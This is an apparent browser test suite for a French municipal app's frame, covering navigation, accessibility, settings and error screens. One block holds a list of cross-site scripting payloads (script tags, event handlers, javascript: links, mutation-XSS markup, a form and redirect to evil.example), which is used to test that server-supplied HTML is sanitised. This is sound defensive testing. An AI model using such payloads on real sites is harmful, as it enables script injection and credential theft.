/*
 * Checks the app's frame and its general screens in a real browser, in three suites with a road
 * each: navigation, accessibility and settings in both layouts, server markup, and a start with
 * the back office stopped. Within a suite the tests share one page and one stored document. A
 * layout is chosen by editing that document with setLayout and then starting the app again through
 * open, so a test that sets none runs in the layout left by the test before it. The order of the
 * tests therefore matters.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import AxeBuilder from '@axe-core/playwright'
import type { Page } from 'playwright-core'
import { admin, currentRoute, openRoad, storedDocument, type Road } from './harness'
import type { StoreDocument } from '../src/core/store'

/**
 * Pairs of visible label and expected route, used for both layouts. The const assertion keeps them
 * as tuples, so the loops can take them apart into two strings.
 */
const MENU_TOP = [
  ['Accueil', '/accueil'],
  ['Actualités', '/actualités'],
  ['Aide', '/aide'],
  ['A propos', '/apropos'],
  ['Infos', '/communes'],
  ['Mentions legales', '/mentionslegale'],
] as const
const MENU_BOTTOM = [['Configurations', '/configurations']] as const
/**
 * The contact route is reached from here and is not in the menu lists. Home comes last, which
 * leaves the page on /accueil.
 */
const BOTTOM_BAR = [
  ['Actualités', '/actualités'],
  ['Contactez-nous', '/contactez-nous'],
  ['Accueil', '/accueil'],
] as const
const SCREENS = ['/aide', '/apropos', '/mentionslegale', '/configurations', '/erreurapi']

/**
 * Edits the stored document behind the running app, so callers follow it with open. The document
 * must already exist: with no entry, parsing gives null and the assignment throws.
 */
async function setLayout(road: Road, modern: boolean) {
  await road.page.evaluate((m) => {
    const doc = JSON.parse(localStorage.getItem('store')!) as StoreDocument
    doc.new_interface = m
    localStorage.setItem('store', JSON.stringify(doc))
  }, modern)
}

async function open(road: Road, route: string) {
  // A start on the error screen leaves it once the start-up retrieval has succeeded: it is
  // reached after the start.
  const start = route === '/erreurapi' ? '/aide' : route
  // Going to an address that differs only in its hash does not load the page. The explicit reload
  // makes the app start again and read the stored document.
  await road.page.goto(road.url(start, { bridge: 'sim' }))
  await road.page.reload()
  // A bare timeout would say little, so the error is rebuilt with the address, the first 300
  // characters of text, the page errors and the last eight console lines.
  await road.page.waitForSelector('#app-content', { timeout: 15000 }).catch(async (error: unknown) => {
    const body = await road.page.evaluate(() => `${location.href} ${document.body.innerText.slice(0, 300)}`)
    throw new Error(`no content area on ${route}: ${body} | ${road.pageErrors.join(' ; ')} | ${road.consoleLines.slice(-8).join(' ; ')} | ${String(error)}`)
  })
  // Waits for the start-up loader to leave the page, so that the clicks of the caller do not land
  // on it.
  await road.page.waitForFunction(() => !document.querySelector('.app-loader'))
  // True for the error screen alone, which is entered by a hash change after the start on /aide.
  if (start !== route) {
    await road.page.evaluate((r) => (location.hash = `#${r}`), route)
    await waitRoute(road.page, route)
  }
}

/**
 * Decoding is needed for /actualités, whose accent the browser stores percent-encoded in the hash.
 */
async function waitRoute(page: Page, route: string) {
  await page.waitForFunction((r) => decodeURIComponent(location.hash.slice(1)) === r, route, { timeout: 10000 })
}

/**
 * Returns once a drawer is active, so callers can pick an entry straight away.
 */
async function openMainMenu(page: Page) {
  await page.getByRole('button', { name: 'Ouvrir le menu' }).click()
  await page.locator('.v-navigation-drawer--active').first().waitFor()
}

/**
 * Findings that axe rates minor or moderate are dropped. The rest become lines of rule id and
 * selectors, so an empty list means a pass and a failure names the elements. Callers pause first,
 * because colours measured in the middle of a fade can fail the contrast rule.
 */
async function seriousViolations(page: Page) {
  const result = await new AxeBuilder({ page }).analyze()
  return result.violations.filter((v) => v.impact === 'serious' || v.impact === 'critical').map((v) => `${v.id}: ${v.nodes.map((n) => n.target.join(' ')).join(', ')}`)
}

/** Visible controls smaller than a fingertip. */
async function smallTargets(page: Page) {
  // Elements that are not rendered, have no width or belong to an inactive overlay are skipped.
  // Sizes are compared unrounded but printed rounded: a button 47.6 pixels wide is listed although
  // its line says 48.
  return page.evaluate(() =>
    [...document.querySelectorAll<HTMLElement>('#app button, #app .v-list-item--link, #app .v-selection-control__wrapper, #app .v-field')]
      .filter((el) => el.offsetParent !== null && !el.closest('.v-overlay:not(.v-overlay--active)'))
      .map((el) => ({ el, box: el.getBoundingClientRect() }))
      .filter(({ box }) => box.width > 0 && (box.width < 48 || box.height < 48))
      .map(({ el, box }) => `${el.className.split(' ')[0]} "${el.getAttribute('aria-label') ?? el.textContent?.trim()}" ${Math.round(box.width)}x${Math.round(box.height)}`),
  )
}

describe('the frame in both layouts', () => {
  let road: Road
  beforeAll(async () => {
    road = await openRoad()
    // Arriving on the home screen before any test runs gives the app the time to write the
    // document that setLayout edits.
    await road.page.goto(road.url('/', { bridge: 'sim' }))
    await waitRoute(road.page, '/accueil')
  })
  afterAll(async () => road?.close())

  it('modern layout: the main menu and the bottom bar reach every screen', async () => {
    const { page } = road
    await setLayout(road, true)
    await open(road, '/accueil')
    for (const [label, route] of [...MENU_TOP, ...MENU_BOTTOM]) {
      // Going home first keeps waitRoute from being satisfied by the route of the previous pass.
      // The exact name avoids other links that merely contain the word.
      await page.locator('.v-bottom-navigation').getByRole('link', { name: 'Accueil', exact: true }).click()
      await waitRoute(page, '/accueil')
      await openMainMenu(page)
      await page.locator('.v-navigation-drawer--active .v-list-item', { hasText: label }).first().click()
      await waitRoute(page, route)
      // count() does not wait, so the drawer must already be closed when the new route is reached.
      expect(await page.locator('.v-navigation-drawer--active').count()).toBe(0)
    }
    for (const [label, route] of BOTTOM_BAR) {
      await page.locator('.v-bottom-navigation').getByRole('link', { name: label }).click()
      await waitRoute(page, route)
    }
    expect(road.pageErrors).toEqual([])
  })

  it('modern layout: the account menu lists the followed communes and the back button goes home', async () => {
    const { page } = road
    // Another screen than home is opened because the back button has to lead somewhere else.
    await open(road, '/aide')
    await page.getByRole('button', { name: 'Mes communes' }).click()
    await expect.poll(() => page.locator('.v-navigation-drawer--active').textContent()).toContain('Mes communes')
    // A click at the left edge falls beside the account drawer and closes it, which frees the back
    // button underneath.
    await page.mouse.click(20, 400)
    await page.getByRole('button', { name: 'Retour' }).click()
    await waitRoute(page, '/accueil')
  })

  it('classic layout: toolbar, menu and breadcrumb reach every screen', async () => {
    const { page } = road
    await setLayout(road, false)
    await open(road, '/accueil')
    // The missing bottom bar confirms that the classic layout is really in force before its menu
    // is tried.
    expect(await page.locator('.v-bottom-navigation').count()).toBe(0)
    for (const [label, route] of [...MENU_TOP, ...MENU_BOTTOM]) {
      await openMainMenu(page)
      await page.locator('.v-navigation-drawer--active .v-list-item', { hasText: label }).first().click()
      await waitRoute(page, route)
      // The other screens are left through their Accueil button, which brings the next pass back
      // to the same starting point. On the home screen there is nowhere to return to.
      if (route !== '/accueil') {
        await page.getByRole('button', { name: 'Accueil' }).click()
        await waitRoute(page, '/accueil')
      }
    }
    await page.locator('.v-app-bar').getByRole('link', { name: 'Actualités' }).click()
    await waitRoute(page, '/actualités')
    expect(road.pageErrors).toEqual([])
  })

  // The classic pass runs second, so the stored document is left with the classic layout.
  it.each([true, false])('modern layout %s: no serious accessibility fault and fingertip-sized controls on each screen', async (modern) => {
    await setLayout(road, modern)
    for (const route of SCREENS) {
      await open(road, route)
      await road.page.waitForTimeout(300)
      // The route is put on both sides of the comparison so that a failure shows which screen it
      // concerns.
      expect({ route, faults: await seriousViolations(road.page) }).toEqual({ route, faults: [] })
      expect({ route, small: await smallTargets(road.page) }).toEqual({ route, small: [] })
    }
  })

  it('no serious accessibility fault with a menu or a dialog open', async () => {
    const { page } = road
    await setLayout(road, true)
    await open(road, '/accueil')
    await openMainMenu(page)
    await page.waitForTimeout(400)
    expect(await seriousViolations(page)).toEqual([])
    // The main menu is closed by a click towards the right, the account menu further down by one
    // at the left edge; each point lies beside its own drawer.
    await page.mouse.click(340, 400)
    await page.getByRole('button', { name: 'Mes communes' }).click()
    await page.locator('.v-navigation-drawer--active').first().waitFor()
    await page.waitForTimeout(400)
    expect(await seriousViolations(page)).toEqual([])
    await page.mouse.click(20, 400)
    // The event opens the storage warning directly, without having to fill the storage.
    await page.evaluate(() => window.dispatchEvent(new Event('STORAGE_FULL')))
    await page.getByText("L'enregistrement de manière permanente ne peut pas avoir lieu.").waitFor()
    await page.waitForTimeout(400)
    expect(await seriousViolations(page)).toEqual([])
    await page.getByRole('button', { name: 'Ok' }).click()
    await page.waitForTimeout(400)
    // The pause before this lets the closing transition end, as count() looks once and does not
    // wait.
    expect(await page.getByText("L'enregistrement de manière permanente ne peut pas avoir lieu.").count()).toBe(0)
  })

  it('settings: the layout switch shows the layout in force, the demonstration switch is kept', async () => {
    const { page } = road
    await setLayout(road, true)
    await open(road, '/configurations')
    const layout = page.getByRole('checkbox', { name: "Mode de vue de l'application" })
    const demo = page.getByRole('checkbox', { name: 'Compte temporaire' })
    expect(await layout.isChecked()).toBe(true)
    // The switch is disabled, so it reports the stored layout and cannot be used to change it
    // here.
    expect(await layout.isDisabled()).toBe(true)
    expect(await demo.isChecked()).toBe(false)
    await demo.click()
    // The stored value is awaited before the reload; reloading sooner could lose the change and
    // make the next check fail.
    await expect.poll(async () => (await storedDocument(page)).allow_compte_demo).toBe(true)
    await page.reload()
    expect(await page.getByRole('checkbox', { name: 'Compte temporaire' }).isChecked()).toBe(true)
    // Switches the option back off, so that later tests find the value this one started from.
    await page.getByRole('checkbox', { name: 'Compte temporaire' }).click()
    await expect.poll(async () => (await storedDocument(page)).allow_compte_demo).toBe(false)
  })

  it('settings: both refresh entries fetch from the server', async () => {
    const { page } = road
    await open(road, '/configurations')
    for (const label of ['Recharger les données', 'Synchroniser avec le serveur']) {
      // The wait is set up before the click and awaited after it, otherwise a quick request could
      // go out unnoticed.
      const asked = page.waitForRequest((req) => req.url().includes('/api/vexa2/'), { timeout: 10000 })
      await page.getByRole('button', { name: label }).click()
      await asked
      await page.waitForFunction(() => !document.querySelector('.app-loader'))
    }
  })

  it('help: the filter keeps matching questions and counts them', async () => {
    const { page } = road
    await open(road, '/aide')
    const all = await page.locator('.v-expansion-panel').count()
    expect(all).toBeGreaterThan(2)
    const field = page.getByRole('textbox', { name: 'Filtrer les questions ...' })
    // Blanks alone count as no filter: every question stays and no result count is shown.
    await field.fill('   ')
    expect(await page.locator('.v-expansion-panel').count()).toBe(all)
    expect(await page.getByText('resultat(s)').count()).toBe(0)
    // Outer blanks and capitals must not matter, so this has to match as "comment" would. The
    // bounds below ask for a real selection: at least one question, but fewer than all.
    await field.fill('  COMMENT ')
    const some = await page.locator('.v-expansion-panel').count()
    expect(some).toBeGreaterThan(0)
    expect(some).toBeLessThan(all)
    await expect.poll(() => page.getByRole('status').first().textContent()).toBe(`${some} resultat(s)`)
    // With no match the count is still shown, as "0 resultat(s)", unlike the empty filter, which
    // shows none.
    await field.fill('zzz introuvable')
    expect(await page.locator('.v-expansion-panel').count()).toBe(0)
    expect(await page.getByText('0 resultat(s)').count()).toBe(1)
    await page.getByRole('button', { name: /^Vider/ }).click()
    expect(await page.locator('.v-expansion-panel').count()).toBe(all)
  })

  it('API error screen: "Réessayez" is busy for two seconds, retrieves, then shows the communes', async () => {
    const { page } = road
    await open(road, '/erreurapi')
    // The stored layout is the modern one at this point, so it is the error screen that hides the
    // bottom bar.
    expect(await page.locator('.v-bottom-navigation').count()).toBe(0)
    // Taken before the click, so the measured time includes the whole delay and cannot fall short
    // of it.
    const started = Date.now()
    await page.getByRole('button', { name: 'Réessayez' }).click()
    await waitRoute(page, '/communes')
    expect(Date.now() - started).toBeGreaterThanOrEqual(2000)
  })

  it('API error screen: leaving before the delay cancels the retry', async () => {
    const { page } = road
    await open(road, '/erreurapi')
    await page.getByRole('button', { name: 'Réessayez' }).click()
    await page.evaluate(() => (location.hash = '#/aide'))
    // 2600 ms is 600 more than the delay of the button, enough for a retry still pending to fire
    // and move the page away from /aide.
    await page.waitForTimeout(2600)
    expect(await currentRoute(page)).toBe('/aide')
  })
})

/**
 * A payload that runs sets window.__ran, those inside a frame or an object through parent. The
 * first piece is harmless and has to survive, which shows that the text was filtered and not
 * dropped. The pieces are joined into one string, so they are parsed together.
 */
const XSS = [
  '<p><a href="https://mairie.example/horaires">Horaires</a></p>',
  '<script>window.__ran = (window.__ran || 0) + 1</script>',
  '<img src="x" onerror="window.__ran = (window.__ran || 0) + 1">',
  '<a href="javascript:window.__ran=1">lien piégé</a>',
  '<svg onload="window.__ran=1"><script>window.__ran=1</script></svg>',
  '<iframe src="javascript:parent.__ran=1"></iframe>',
  '<form action="https://evil.example/steal"><input name="code"><button>Envoyer</button></form>',
  '<p onclick="window.__ran=1" style="position:fixed;inset:0">cliquez</p>',
  '<a href="JaVaScRiPt:window.__ran=1">majuscules</a><img src="javascript:window.__ran=1">',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__ran=1"></style></mglyph></table></mtext></math>',
  '<details open ontoggle="window.__ran=1"><summary>x</summary></details>',
  '<input autofocus onfocus="window.__ran=1"><object data="data:text/html,<script>parent.__ran=1</script>"></object>',
  '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example">',
].join('')

describe('server markup from the back office', () => {
  let road: Road
  beforeAll(async () => {
    // The policy reports the hostile markup it stops, read in an inert document; none of it runs.
    road = await openRoad({ allowCspViolations: true })
    await admin(road, 'POST', '/dev/admin/help', { question: 'Question piégée ?', reponse: XSS })
    await admin(road, 'PUT', '/dev/admin/pages/a_propos', { contenu: XSS })
    await admin(road, 'PUT', '/dev/admin/pages/mentions', { contenu: XSS })
    // The sub-name gets markup although it is shown as plain text; a later test expects to read it
    // letter by letter.
    await admin(road, 'PATCH', '/dev/admin/accounts/26', { sous_nom: '<img src=x onerror="window.__ran=1">', description: XSS })
    await road.page.goto(road.url('/', { bridge: 'sim' }))
    await waitRoute(road.page, '/accueil')
  })
  afterAll(async () => road?.close())

  // This harmless link doubles as the sign that the server text has been drawn.
  const webLink = (page: Page) => page.locator('.safe-html a', { hasText: 'Horaires' })

  async function nothingRan(page: Page) {
    // Handlers such as onerror fire some time after the markup is inserted, so the flag is read
    // after a pause.
    await page.waitForTimeout(300)
    const state = await page.evaluate(() => {
      // A list of what may appear, so an unexpected element fails even if nobody thought of naming
      // it.
      const allowedTags = new Set(['A', 'B', 'BR', 'DIV', 'EM', 'H1', 'H2', 'H3', 'H4', 'I', 'IMG', 'LI', 'OL', 'P', 'SPAN', 'STRONG', 'TABLE', 'TBODY', 'TD', 'TH', 'THEAD', 'TR', 'U', 'UL', 'SMALL', 'BLOCKQUOTE', 'HR'])
      const bad: string[] = []
      for (const el of document.querySelectorAll('.safe-html *')) {
        if (!allowedTags.has(el.tagName)) bad.push(el.tagName)
        for (const attr of el.attributes) {
          if (/^on/i.test(attr.name) || attr.name === 'style') bad.push(`${el.tagName}[${attr.name}]`)
          if ((attr.name === 'href' || attr.name === 'src') && !/^(https?:|mailto:|tel:|data:image\/)/i.test(attr.value)) bad.push(`${el.tagName}[${attr.name}=${attr.value}]`)
        }
      }
      return { ran: (window as unknown as { __ran?: number }).__ran ?? 0, dangerous: bad.length, bad }
    })
    expect(state).toEqual({ ran: 0, dangerous: 0, bad: [] })
  }

  it.each([
    ['/aide', true],
    ['/apropos', false],
    ['/mentionslegale', false],
  ])('%s shows the text with nothing that runs', async (route, panel) => {
    const { page } = road
    await open(road, route)
    // On the help screen the answer is behind its question; the two other pages show their text
    // directly.
    if (panel) await page.getByText('Question piégée ?').click()
    await webLink(page).waitFor()
    const trap = page.locator('.safe-html a', { hasText: 'lien piégé' })
    // The link and its words stay while the address is gone, so the click that follows has nothing
    // to follow.
    expect(await trap.getAttribute('href')).toBeNull()
    await trap.click()
    await nothingRan(page)
  })

  it('opens a web link of the text outside the app, without an opener', async () => {
    const { page } = road
    await open(road, '/apropos')
    const link = webLink(page)
    expect(await link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(await link.getAttribute('target')).toBe('_blank')
    await link.click()
    // The simulated bridge records the addresses it was asked to open. Polling is needed because
    // the click may return before the entry is there.
    await expect.poll(() => page.evaluate(() => (window as unknown as { __quintarelSim: { opened: string[] } }).__quintarelSim.opened)).toContain('https://mairie.example/horaires')
    expect(await currentRoute(page)).toBe('/apropos')
  })

  it('shows account texts as text', async () => {
    const { page } = road
    // The hostile sub-name must have reached the stored document before the app is started again
    // in the classic layout, whose toolbar shows it.
    await expect.poll(async () => (await storedDocument(page)).comptes[0]?.sous_nom).toContain('onerror')
    await setLayout(road, false)
    await open(road, '/aide')
    // Equality with the whole source proves that the tag was written out as text: an element made
    // from it would leave textContent empty.
    expect(await page.locator('.sous-nom').textContent()).toBe('<img src=x onerror="window.__ran=1">')
    await nothingRan(page)
    // Puts the modern layout back into the shared document.
    await setLayout(road, true)
  })
})

describe('first start without the back office', () => {
  let road: Road
  beforeAll(async () => {
    road = await openRoad({ separatePage: true })
    // Stopped before the first visit to the app, so its start-up retrieval already finds no back
    // office.
    await road.server.stopBackOffice()
  })
  afterAll(async () => road?.close())

  it('shows the API error screen, and a retry that fails again says so', async () => {
    const { page } = road
    await page.goto(road.url('/', { bridge: 'sim' }))
    await waitRoute(page, '/erreurapi')
    await page.getByText("Une erreur est survenue lors de la tentative de connexion à l'API.").waitFor()
    await page.getByRole('button', { name: 'Réessayez' }).click()
    // The wait is long because the retry has its own delay and then has to fail. On a timeout the
    // last twelve console lines are added to the error.
    await page.getByText('La connexion au serveur a de nouveau échoué.').waitFor({ timeout: 45000 }).catch((error: unknown) => {
      throw new Error(`no failure message: ${road.consoleLines.slice(-12).join(' ; ')} | ${String(error)}`)
    })
    // A failed retry stays on this screen, whereas a successful one moves on to /communes.
    expect(await currentRoute(page)).toBe('/erreurapi')
    expect(await seriousViolations(page)).toEqual([])
    expect(road.pageErrors).toEqual([])
  })
})
